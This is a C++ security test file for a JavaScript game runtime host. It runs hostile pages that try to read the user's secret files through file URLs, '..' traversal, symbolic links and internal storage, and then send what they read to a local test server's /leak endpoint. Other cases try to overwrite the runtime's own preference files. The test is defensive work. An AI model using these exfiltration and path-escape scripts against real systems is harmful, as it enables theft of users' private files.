// Hostile pages run by the command-line host, local ones and ones served by
// a server on 127.0.0.1: a page keeps its origin (what a remote page saves
// never runs as a local page, and a remote page reaches no file of the
// machine through any loader), a local page reads nothing outside its
// storages (links, "..", file URLs), and no page writes the runtime's own
// files.
//
// Each page tries its attack and reports to the console; what it read, it
// sends to the server's /leak, so a leak shows in the requests the server
// received.
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cctype>
#include <cstdint>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <string>
#include <vector>

#include "net/TestHttpServer.h"

namespace {

const char* const SECRET = "TOPSECRET";

// Sends what a page read to the server's /leak (remote pages reach it by
// "/", local ones by the server's address, {server}).
const char* const LEAK_FUNCTION =
    "function leak(d) { var l = new XMLHttpRequest(); l.open('GET', '{server}/leak?d=' + encodeURIComponent(d), false);"
    " l.send(); }\n";

std::string replaced(std::string text, const std::string& from, const std::string& to) {
  for (size_t at = text.find(from); at != std::string::npos; at = text.find(from, at + to.size())) {
    text.replace(at, from.size(), to);
  }
  return text;
}

std::string fileText(const std::string& path) {
  std::ifstream in(path, std::ios::binary);
  return std::string((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
}

// A mono 16-bit WAV file of a quiet tone.
std::string wavFile() {
  const uint32_t rate = 22050;
  const std::vector<int16_t> samples(2205, 1000);
  std::string bytes;
  auto word = [&](uint32_t value, int size) {
    for (int i = 0; i < size; ++i) bytes += static_cast<char>((value >> (8 * i)) & 0xFF);
  };
  const uint32_t dataSize = static_cast<uint32_t>(samples.size() * 2);
  bytes += "RIFF";
  word(36 + dataSize, 4);
  bytes += "WAVEfmt ";
  word(16, 4);
  word(1, 2);
  word(1, 2);
  word(rate, 4);
  word(rate * 2, 4);
  word(2, 2);
  word(16, 2);
  bytes += "data";
  word(dataSize, 4);
  for (int16_t sample : samples) word(static_cast<uint16_t>(sample), 2);
  return bytes;
}

class HostilePageTest : public ::testing::Test {
 protected:
  void SetUp() override {
    // Beneath the test process's own temporary folder.
    const char* temporary = getenv("TMPDIR");
    std::string pattern =
        std::string(temporary != nullptr && *temporary != '\0' ? temporary : "/tmp") + "/mirethjs-hostile-XXXXXX";
    ASSERT_NE(mkdtemp(&pattern[0]), nullptr);
    base = pattern;
    for (const char* folder : {"/home", "/data", "/tmp", "/game"}) {
      ASSERT_EQ(mkdir((base + folder).c_str(), 0755), 0);
    }
    // The user's files, which no page may read.
    std::ofstream(base + "/home/secret.txt") << SECRET << " of the user";
    std::ofstream(base + "/home/secret.js") << "leak('" << SECRET << " script');";
    std::ofstream(base + "/home/secret.wav", std::ios::binary) << wavFile();
    std::filesystem::copy_file(VREK_FIXTURE_PNG, base + "/home/secret.png");
    // A link in the game's folder to the user's home.
    ASSERT_EQ(symlink((base + "/home").c_str(), (base + "/game/home").c_str()), 0);
    // A private file of the runtime, in its internal storage.
    std::filesystem::create_directories(internal());
    std::ofstream(internal() + "/device-secret") << SECRET << " internal";
  }
  void TearDown() override {
    std::error_code ignored;
    std::filesystem::remove_all(base, ignored);
  }

  // The host's storages under the folders the test gives it.
  // Every page of these tests runs under one application id, so the runtime's
  // own files are where the test looks for them.
  std::string dataFolder() const { return base + "/data/mirethjs/hostile"; }
  std::string internal() const { return dataFolder() + "/internal"; }

  // Runs the host on target for a few frames; its standard output and
  // error together.
  std::string run(const std::string& target) {
    int pipeEnds[2];
    if (pipe(pipeEnds) != 0) return std::string();
    const pid_t child = fork();
    if (child == 0) {
      dup2(pipeEnds[1], 1);
      dup2(pipeEnds[1], 2);
      close(pipeEnds[0]);
      if (chdir(base.c_str()) != 0) _exit(126);
      setenv("HOME", (base + "/home").c_str(), 1);
      setenv("XDG_DATA_HOME", (base + "/data").c_str(), 1);
      setenv("TMPDIR", (base + "/tmp").c_str(), 1);
      execl(VREK_HOST_PROGRAM, VREK_HOST_PROGRAM, "run", target.c_str(), "--frames", "12", "--app-id", "hostile",
            static_cast<char*>(nullptr));
      _exit(127);
    }
    close(pipeEnds[1]);
    std::string output;
    char buffer[4096];
    for (ssize_t count; (count = read(pipeEnds[0], buffer, sizeof(buffer))) > 0;) output.append(buffer, count);
    close(pipeEnds[0]);
    int status = 0;
    waitpid(child, &status, 0);
    return output;
  }

  // The text with the page placeholders filled in.
  std::string page(const std::string& text, const std::string& server) const {
    std::string filled = replaced(text, "{leak}", LEAK_FUNCTION);
    filled = replaced(filled, "{server}", server);
    filled = replaced(filled, "{home}", base + "/home");
    filled = replaced(filled, "{game}", base + "/game");
    return replaced(filled, "{internal}", internal());
  }

  std::string base;
};

struct Case {
  const char* name;
  bool remote;         // served by the server, else the game folder's page
  const char* script;  // the page's script
  const char* output;  // a line the page prints
};

// Reads a file with a synchronous request and leaks what it got.
#define READ_AND_LEAK(url)                                                                   \
  "try { var r = new XMLHttpRequest(); r.open('GET', '" url "', false); r.send();"           \
  " if (r.responseText) leak(r.responseText); console.log('read status ' + r.status); }" \
  " catch (e) { console.log('refused: ' + e); }"

const Case ORIGIN_CASES[] = {
    // What a remote page saves does not run as a local page.
    {"remote: a saved page opened by a relative address", true,
     "var x = new XMLHttpRequest(); x.open('GET', '/evil.html', false); x.mirethSetOutputFile('evil.html');"
     " x.send(); location.href = 'evil.html';",
     "refused: A remote page cannot read local files"},
    {"remote: a saved page opened by its file URL", true,
     "var x = new XMLHttpRequest(); x.open('GET', '/evil.html', false); var saved = x.mirethSetOutputFile('e.html');"
     " x.send(); try { location.href = saved; } catch (e) { console.log('navigation: ' + e); }",
     "navigation: A remote page cannot open local pages"},
    {"remote: a saved page opened in its storage", true,
     "var x = new XMLHttpRequest(); x.open('GET', '/evil.html', false); x.mirethSetOutputFile('evil.html');"
     " x.send(); window.open('evil.html', 'TEMPORARY_STORAGE'); console.log('opened');",
     "opened"},
    // No loader of a remote page reaches a file.
    {"remote: request", true, READ_AND_LEAK("file://{home}/secret.txt"), "refused: A remote page cannot read"},
    {"remote: image", true,
     "var i = new Image(); i.onload = function() { leak('TOPSECRET image'); };"
     " i.onerror = function() { console.log('image refused'); }; i.src = 'file://{home}/secret.png';",
     "image refused"},
    {"remote: audio", true,
     "var a = new Audio(); a.addEventListener('canplaythrough', function() { leak('TOPSECRET audio'); });"
     " a.addEventListener('error', function() { console.log('audio refused'); }); a.src = 'file://{home}/secret.wav';",
     "audio refused"},
    {"remote: script", true,
     "var s = document.createElement('script'); s.onerror = function() { console.log('script refused'); };"
     " s.src = 'file://{home}/secret.js'; document.body.appendChild(s);",
     "script refused"},
    {"remote: event source", true,
     "try { new EventSource('file://{home}/secret.txt'); console.log('no exception'); }"
     " catch (e) { console.log('event source: ' + e); }",
     "event source: SyntaxError: EventSource needs an http or https URL"},
    // A local page reads its storage through the file system only.
    {"local: a file URL outside the storages", false, READ_AND_LEAK("file://{home}/secret.txt"),
     "refused: A page cannot read files outside its storages"},
    {"local: a file URL climbing out of the game", false, READ_AND_LEAK("file://{game}/../home/secret.txt"),
     "refused: A page cannot read files outside its storages"},
    {"local: a file of the runtime's internal storage", false, READ_AND_LEAK("file://{internal}/device-secret"),
     "refused: A page cannot read files outside its storages"},
    {"local: a link out of the game folder", false, READ_AND_LEAK("home/secret.txt"),
     "refused: NetworkError: The given 'home/secret.txt' path leads outside its storage root through a symbolic "
     "link."},
    {"local: a link out, asynchronously", false,
     "var r = new XMLHttpRequest(); r.onloadend = function() { if (r.responseText) leak(r.responseText);"
     " console.log('async status ' + r.status); }; r.open('GET', 'home/secret.txt'); r.send();",
     "async status 0"},
    {"local: climbing above the storage", false, READ_AND_LEAK("../home/secret.txt"),
     "refused: The URL '../home/secret.txt' leads outside the page's storage"},
    {"local: image", false,
     "var i = new Image(); i.onload = function() { leak('TOPSECRET image'); };"
     " i.onerror = function() { console.log('image refused'); }; i.src = 'file://{home}/secret.png';",
     "image refused"},
    {"local: audio", false,
     "var a = new Audio(); a.addEventListener('canplaythrough', function() { leak('TOPSECRET audio'); });"
     " a.addEventListener('error', function() { console.log('audio refused'); }); a.src = 'file://{home}/secret.wav';",
     "audio refused"},
};

// Each case is a test of its own (a host run with its own folders), so the
// cases run side by side.
class HostileOriginTest : public HostilePageTest, public ::testing::WithParamInterface<Case> {};

TEST_P(HostileOriginTest, PagesKeepTheirOriginAndReadNothingOutsideTheirStorages) {
  const Case& c = GetParam();
  tarvo::testing::TestHttpServer server;
  const std::string address = c.remote ? std::string() : server.url("");
  // The page a remote page saves, served beside it too.
  const std::string folder = "/page";
  const std::string evil =
      page("<html><body><script>{leak}" READ_AND_LEAK("file://{home}/secret.txt") "</script></body></html>",
           server.url(""));
  server.serve("/evil.html", "text/html", evil);
  server.serve(folder + "/evil.html", "text/html", evil);
  const std::string html =
      page(std::string("<html><body><script>{leak}") + c.script + "</script></body></html>", address);
  std::string target;
  if (c.remote) {
    const std::string path = folder + "/index.html";
    server.serve(path, "text/html", html);
    target = server.url(path);
  } else {
    std::ofstream(base + "/game/index.html") << html;
    target = base + "/game";
  }
  const size_t earlier = server.targets().size();
  const std::string output = run(target);
  EXPECT_NE(output.find(c.output), std::string::npos) << output;
  const std::vector<std::string> requests = server.targets();
  for (size_t i = earlier; i < requests.size(); ++i) {
    EXPECT_EQ(requests[i].find(SECRET), std::string::npos) << requests[i] << "\n" << output;
  }
}

// The case's name, in letters and digits.
std::string caseName(const ::testing::TestParamInfo<Case>& info) {
  std::string name;
  bool upper = true;
  for (const char* at = info.param.name; *at != '\0'; ++at) {
    if (std::isalnum(static_cast<unsigned char>(*at))) {
      name += upper ? static_cast<char>(std::toupper(static_cast<unsigned char>(*at))) : *at;
      upper = false;
    } else if (*at != '\'') {
      upper = true;
    }
  }
  return name;
}

INSTANTIATE_TEST_SUITE_P(Cases, HostileOriginTest, ::testing::ValuesIn(ORIGIN_CASES), caseName);

// A local page's relative location.href stays in its own storage: a page
// planted in the temporary storage (where remote pages save) does not run.
TEST_F(HostilePageTest, ALocalPagesNavigationStaysInItsStorage) {
  const std::string temporary = base + "/tmp/mirethjs-" + std::to_string(geteuid()) + "/hostile";
  std::filesystem::create_directories(temporary);
  ASSERT_EQ(chmod((base + "/tmp/mirethjs-" + std::to_string(geteuid())).c_str(), 0700), 0);
  std::ofstream(temporary + "/next.html") << "<html><body><script>console.log('planted page ran');</script></body></html>";
  std::ofstream(base + "/game/next.html") << "<html><body><script>console.log('own page ran');</script></body></html>";
  std::ofstream(base + "/game/index.html") << "<html><body><script>location.href = 'next.html';</script></body></html>";
  const std::string output = run(base + "/game");
  EXPECT_NE(output.find("own page ran"), std::string::npos) << output;
  EXPECT_EQ(output.find("planted page ran"), std::string::npos) << output;
}

// The runtime's own files: a page writes only to the temporary, documents
// and external storages, and never over the names the runtime reads back.
TEST_F(HostilePageTest, PagesCannotWriteTheRuntimesOwnFiles) {
  struct WriteCase {
    const char* name;
    const char* script;
    const char* output;  // a line the page prints
    const char* file;    // beneath the host's data folder
    bool written;        // whether the page's bytes are to be there
  };
  const WriteCase cases[] = {
      {"output file over the preferences", "save('VREKPreferences.cf', 'INTERNAL_STORAGE');",
       "save: mirethSetOutputFile: INTERNAL_STORAGE keeps the runtime's own files", "internal/VREKPreferences.cf",
       false},
      {"output file over local storage", "save('ls.cdf', 'INTERNAL_STORAGE');",
       "save: mirethSetOutputFile: INTERNAL_STORAGE keeps", "internal/ls.cdf", false},
      {"output file over its temporary", "save('./ls_tmp.cdf', 'INTERNAL_STORAGE');",
       "save: mirethSetOutputFile: INTERNAL_STORAGE keeps", "internal/ls_tmp.cdf", false},
      {"output file over the preferences that start-up moves in", "save('VREKPreferences.cf', 'DOCUMENTS_STORAGE');",
       "save: mirethSetOutputFile: 'VREKPreferences.cf' is a file of the runtime", "documents/VREKPreferences.cf",
       false},
      {"output file where pages write", "save('saves/level.bin', 'DOCUMENTS_STORAGE');", "save: done",
       "documents/saves/level.bin", true},
      {"canvas over local storage", "shot('ls.cdf', 'INTERNAL_STORAGE');", "shot: data:image/png;base64,",
       "internal/ls.cdf", false},
      {"canvas over the preferences that start-up moves in", "shot('./VREKPreferences.cf', 'DOCUMENTS_STORAGE');",
       "shot: data:image/png;base64,", "documents/VREKPreferences.cf", false},
      {"canvas where pages write", "shot('shots/a.png', 'EXTERNAL_STORAGE');", "shot: file://", "external/shots/a.png",
       true},
  };
  tarvo::testing::TestHttpServer server;
  server.serve("/hostile", "application/octet-stream", "\x89PNG HOSTILE");
  for (const WriteCase& c : cases) {
    SCOPED_TRACE(c.name);
    std::ofstream(base + "/game/index.html")
        << page(std::string("<html><body><script>\n"
                            "function save(name, storage) { try { var x = new XMLHttpRequest();"
                            " x.open('GET', '{server}/hostile', false); x.mirethSetOutputFile(name, storage); x.send();"
                            " console.log('save: done'); } catch (e) { console.log('save: ' + e); } }\n"
                            "function shot(name, storage) { var c = document.createElement('canvas');"
                            " c.width = 4; c.height = 4; c.getContext('2d').fillRect(0, 0, 4, 4);"
                            " console.log('shot: ' + c.mirethSave(name, storage)); }\n") +
                    c.script + "\n</script></body></html>",
                server.url(""));
    const std::string output = run(base + "/game");
    EXPECT_NE(output.find(c.output), std::string::npos) << output;
    EXPECT_EQ(fileText(dataFolder() + "/" + c.file).find("PNG") != std::string::npos, c.written) << output;
  }
}

}  // namespace
